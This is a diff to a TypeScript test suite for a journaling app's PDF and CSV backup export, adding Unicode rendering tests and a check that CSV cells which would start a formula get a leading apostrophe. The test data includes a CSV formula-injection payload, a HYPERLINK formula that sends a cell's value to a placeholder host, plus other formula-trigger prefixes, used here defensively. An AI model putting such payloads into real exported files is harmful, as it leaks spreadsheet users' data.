@@ -70,6 +70,17 @@ async function csvRows(mail: OutboxMessage): Promise<string[][]> {
   return parse(bytes, { bom: true }) as string[][];
 }
 
+/** The text pdftotext reads from a PDF. */
+function pdfText(bytes: Buffer): string {
+  const folder = mkdtempSync(path.join(tmpdir(), 'export-test-'));
+  try {
+    writeFileSync(path.join(folder, 'export.pdf'), bytes);
+    return execFileSync('pdftotext', [path.join(folder, 'export.pdf'), '-'], { encoding: 'utf8' });
+  } finally {
+    rmSync(folder, { recursive: true, force: true });
+  }
+}
+
 const createBackup = (user: Session, params: Record<string, unknown>) =>
   callFunction('createBackup', params, user);
 
@@ -148,17 +159,64 @@ describe('createBackup', () => {
     // One embedded image: the photo.
     expect(bytes.toString('latin1').match(/\/Subtype \/Image/g)).toHaveLength(1);
 
-    const folder = mkdtempSync(path.join(tmpdir(), 'export-test-'));
-    try {
-      writeFileSync(path.join(folder, 'export.pdf'), bytes);
-      const text = execFileSync('pdftotext', [path.join(folder, 'export.pdf'), '-'], { encoding: 'utf8' });
-      expect(text).toContain('Friday, April 10, 2026');
-      expect(text).toContain('a pdf moment with a photo');
-      expect(text).toContain('a second pdf moment');
-      expect(text).not.toContain('not this one');
-    } finally {
-      rmSync(folder, { recursive: true, force: true });
-    }
+    const text = pdfText(bytes);
+    expect(text).toContain('Friday, April 10, 2026');
+    expect(text).toContain('a pdf moment with a photo');
+    expect(text).toContain('a second pdf moment');
+    expect(text).not.toContain('not this one');
+  });
+
+  // Each moment's text, and the line the PDF shows for it: exactly the text,
+  // but for one mark for each character its font cannot draw.
+  const MARK = '\uFFFD';
+  const texts: [string, string][] = [
+    ['Café crème, Ελληνικά, Привет', 'Café crème, Ελληνικά, Привет'],
+    ['naïve Ǆ ß ğ ő Ł ½ – “quoted” …', 'naïve Ǆ ß ğ ő Ł ½ – “quoted” …'],
+    ['a smile 😊 today', `a smile ${MARK} today`],
+    ['words\tapart', 'words apart'],
+    ['family 👨‍👩‍👧, flag 🇫🇷, thumbs 👍🏽', `family ${MARK}, flag ${MARK}, thumbs ${MARK}`],
+    // A variation selector picks how a character looks; the font draws © plainly.
+    ['tea ☕️ and ©️', `tea ${MARK} and ©`],
+    ['日本語 and שלום', `${MARK.repeat(3)} and ${MARK.repeat(4)}`],
+  ];
+
+  it('writes every character of a moment into the PDF, or one mark where its font has none', async () => {
+    const user = await signUp();
+    for (const [index, [text]] of texts.entries()) await moment(user, `2026-05-${10 + index}`, text);
+    await createBackup(user, { type: 'pdf' });
+    const [attachment] = (await mailsTo(user.email))[0].attachments as Attachment[];
+    const lines = pdfText(Buffer.from(await (await attachmentBytes(attachment)).arrayBuffer())).split('\n');
+    for (const [, shown] of texts) expect(lines).toContain(shown);
+  });
+
+  it('writes every character of a moment into the CSV unchanged', async () => {
+    const user = await signUp();
+    for (const [index, [text]] of texts.entries()) await moment(user, `2026-05-${10 + index}`, text);
+    await createBackup(user, { type: 'csv' });
+    const rows = await csvRows((await mailsTo(user.email))[0]);
+    expect(rows.slice(1).map(([, , text]) => text)).toEqual(texts.map(([text]) => text));
+  });
+
+  it('writes a cell a spreadsheet would run as a formula with a leading apostrophe, and no other', async () => {
+    // Each moment's text, and its cell as the CSV holds it.
+    const cells: [string, string][] = [
+      ['=HYPERLINK("http://example.test/?q="&A1,"open")', `'=HYPERLINK("http://example.test/?q="&A1,"open")`],
+      ['+1 for the sunshine', "'+1 for the sunshine"],
+      ['-5 degrees and still out', "'-5 degrees and still out"],
+      ['@home all day', "'@home all day"],
+      ['\t=1+1', "'\t=1+1"],
+      ['\r=1+1', "'\r=1+1"],
+      ['2 + 2 = 4, -1, @noon', '2 + 2 = 4, -1, @noon'],
+      ["'already marked", "'already marked"],
+      ['', ''],
+    ];
+    const user = await signUp();
+    for (const [index, [text]] of cells.entries()) await moment(user, `2026-06-${10 + index}`, text);
+    await createBackup(user, { type: 'csv' });
+    const rows = await csvRows((await mailsTo(user.email))[0]);
+    expect(rows.slice(1).map(([day, , text]) => [day, text])).toEqual(
+      cells.map(([, cell], index) => [`2026-06-${10 + index}`, cell]),
+    );
   });
 
   it('refuses a second export of a type within the week, not of the other type', async () => {
